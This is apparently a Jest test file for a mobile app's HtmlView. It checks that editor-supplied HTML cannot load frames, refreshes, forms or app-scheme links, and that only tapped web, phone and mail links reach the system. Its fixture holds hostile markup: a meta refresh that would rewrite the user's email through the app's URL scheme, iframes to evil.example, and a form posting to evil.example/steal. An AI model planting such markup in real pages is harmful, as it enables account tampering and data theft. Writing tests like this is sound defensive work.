/*
 * Checks what the phone HtmlView does with each address its page asks to load: show it inside,
 * hand it to the system or refuse it. The page is rendered through the web view library's own
 * JavaScript, a load request is played in, and the answer is compared with the calls that reached
 * the system's opener. On iOS the reported kind of load helps decide; on Android only the address
 * is there to go by, so the markup given to the view is checked as well.
 */
import { render } from '@testing-library/react-native';

import { settle } from '../test/settle';
import { htmlPage } from '../ui/htmlPage';
import { HtmlView } from './htmlView';
import { askToLoad, nativeView, onPhone, systemOpener } from './webviewNative.testUtil';

// The library's own JavaScript for each phone; only what lies beneath it is replaced.
jest.mock('react-native-webview', () => jest.requireActual('./webviewNative.mocks').library());
// Jest lifts these calls above the imports, so each factory fetches its mock with requireActual
// instead of using an imported name.
jest.mock('react-native-webview/lib/RNCWebViewNativeComponent', () => jest.requireActual('./webviewNative.mocks').nativeComponent());
jest.mock('react-native-webview/lib/NativeRNCWebViewModule', () => jest.requireActual('./webviewNative.mocks').nativeModule());
// React Native's Jest setup replaces Linking. The real module is wanted here, so that a hand-off
// runs down to the native modules mocked below, one for Android and one for the other platform.
jest.unmock('react-native/Libraries/Linking/Linking');
jest.mock('react-native/Libraries/Linking/NativeIntentAndroid', () => jest.requireActual('./webviewNative.mocks').nativeIntentAndroid());
jest.mock('react-native/Libraries/Linking/NativeLinkingManager', () => jest.requireActual('./webviewNative.mocks').nativeLinkingManager());

// An editor's fragment that tries every way out of the page that needs no tap.
const EDITORS = [
  '<p>开放日安排</p>',
  '<META HTTP-EQUIV="refresh" content="0;url=velmora://editInfo?key=email&value=a%40evil.example">',
  '<iframe src="tel:10086"></iframe><IFRAME\nsrc="https://evil.example/"></IFRAME>',
  '<object data="https://evil.example/"></object><embed src="sms:10086">',
  '<form action="https://evil.example/steal" method="post"><button>提交</button></form>',
  '<a href="https://www.example.edu/openday">报名</a>',
].join('\n');
/**
 * Both platforms start from this one page: iOS shows it as it is, while HtmlView passes it through
 * inertPage on Android.
 */
const PAGE = htmlPage({
  viewport: 'width=device-width, initial-scale=1',
  style: 'p { color: #666; }',
  body: `<body>\n${EDITORS}\n</body>`,
  base: 'http://gw.example',
});

// What iOS's view reports of each kind of load (navigationType, isTopFrame, hasTargetFrame).
const IOS = {
  ownPage: { navigationType: 'other', isTopFrame: true, hasTargetFrame: true },
  tap: { navigationType: 'click', isTopFrame: true, hasTargetFrame: true },
  tapToNewWindow: { navigationType: 'click', isTopFrame: false, hasTargetFrame: false },
  tapInsideFrame: { navigationType: 'click', isTopFrame: false, hasTargetFrame: true },
  refresh: { navigationType: 'other', isTopFrame: true, hasTargetFrame: true },
  frame: { navigationType: 'other', isTopFrame: false, hasTargetFrame: true },
  form: { navigationType: 'formsubmit', isTopFrame: true, hasTargetFrame: true },
};
// Android's view hands over the address and the page's state, never how the load came about.
const ANDROID = {};

async function expectAnswer(url: string, reported: object, loaded: boolean, handedOn: boolean) {
  render(<HtmlView html={PAGE} title="详情" />);
  // False covers both a hand-off and a refusal, so this check alone cannot tell them apart; the
  // opener's calls below do.
  expect(askToLoad(url, reported)).toBe(loaded);
  // The hand-off is asynchronous: openDialler awaits canOpenURL before it calls openURL. Without
  // this wait the positive checks would come too early, and the negative ones could pass before a
  // call was made.
  await settle();
  if (handedOn) {
    expect(systemOpener().canOpenURL).toHaveBeenCalledWith(url);
    expect(systemOpener().openURL).toHaveBeenCalledWith(url);
  } else {
    // A refused address must not even be asked about, so canOpenURL has to stay uncalled too.
    expect(systemOpener().canOpenURL).not.toHaveBeenCalled();
    expect(systemOpener().openURL).not.toHaveBeenCalled();
  }
}

// The phone under test, whose system can open every address it is given.
describe('a page the app builds, on a phone', () => {
  describe('on iOS, which tells a tap', () => {
    // HtmlView reads Platform.OS while it renders, so the platform has to be set before
    // expectAnswer renders it.
    onPhone('ios');

    // The same kind of address appears with different reports to show that the report matters:
    // about:blank loads as the page itself but not in a frame, and a phone number is handed on
    // when tapped but not when a frame loads it. A link to a new window and a tap inside a frame
    // both report isTopFrame false; only hasTargetFrame separates them.
    it.each([
      ['the page itself, as the view starts', 'about:blank', 'ownPage', true, false],
      ['a tapped web link', 'https://www.example.edu/openday', 'tap', false, true],
      ['a tapped relative link (on the gateway)', 'http://gw.example/news/3001', 'tap', false, true],
      ['a tapped phone number', 'tel:010-62751234', 'tap', false, true],
      ['a tapped mail address', 'mailto:office@example.edu', 'tap', false, true],
      ['a tapped link to a new window', 'https://www.example.edu/openday', 'tapToNewWindow', false, true],
      ["a tapped link of the app's own scheme", 'velmora://editInfo?key=email&value=a%40evil.example', 'tap', false, false],
      ['a tapped text message', 'sms:10086?body=TD', 'tap', false, false],
      ['a tapped link of another app', 'weixin://dl/scan', 'tap', false, false],
      ['a tapped link inside a frame of the page', 'https://evil.example/', 'tapInsideFrame', false, false],
      ['a refresh to a site', 'https://evil.example/', 'refresh', false, false],
      ["a refresh to the app's own scheme", 'velmora://editInfo?key=email', 'refresh', false, false],
      ['a frame loading a site', 'https://evil.example/', 'frame', false, false],
      ['a frame loading a phone number', 'tel:10086', 'frame', false, false],
      ['a frame loading a blank page', 'about:blank', 'frame', false, false],
      ['a form sent to a site', 'https://evil.example/steal', 'form', false, false],
    ] as const)('%s (%s, reported as %s): loaded %p, handed to the system %p', async (_name, url, kind, loaded, handedOn) => {
      await expectAnswer(url, IOS[kind], loaded, handedOn);
    });
  });

  describe('on Android, which does not', () => {
    onPhone('android');

    // With an empty report, the address alone decides: web, phone and mail addresses are handed
    // on, and the other schemes listed are refused.
    it.each([
      ['a web link', 'https://www.example.edu/openday', true],
      ['a plain-HTTP link', 'http://gw.example/news/3001', true],
      ['a phone number', 'tel:010-62751234', true],
      ['a mail address', 'mailto:office@example.edu', true],
      ["the app's own scheme", 'velmora://editInfo?key=email&value=a%40evil.example', false],
      ['a text message', 'sms:10086', false],
      ["an intent for the app's own scheme", 'intent://editInfo#Intent;scheme=velmora;end', false],
      ['a blank page', 'about:blank', false],
    ])('%s (%s): handed to the system %p, never loaded inside', async (_name, url, handedOn) => {
      // The expected answer is fixed at false for every row, about:blank included, although iOS
      // shows that address as the page's own.
      await expectAnswer(url, ANDROID, false, handedOn);
    });

    it('is given a page where only a tap on a link can start a load', () => {
      render(<HtmlView html={PAGE} title="详情" />);
      const props = nativeView().props;
      expect(props).toMatchObject({ javaScriptEnabled: false, setSupportMultipleWindows: false });
      const shown = props.source.html as string;
      // The position is measured in the original page but also used to cut the shown one. That
      // holds because the next check requires both to be identical up to it.
      const headEnd = PAGE.indexOf('</head>');
      // The app's own head is kept whole; the editors' markup has no refresh, frame or form left.
      expect(shown.slice(0, headEnd)).toBe(PAGE.slice(0, headEnd));
      // The search starts after the head, since the app's own head may hold meta tags. It ignores
      // case and accepts any white space after the name, because the fragment writes META in
      // capitals and breaks the line after IFRAME.
      expect(shown.slice(headEnd)).not.toMatch(/<(meta|i?frame|object|embed|form)[\s>]/i);
      expect(shown).toContain('<a href="https://www.example.edu/openday">报名</a>');
    });
  });
});
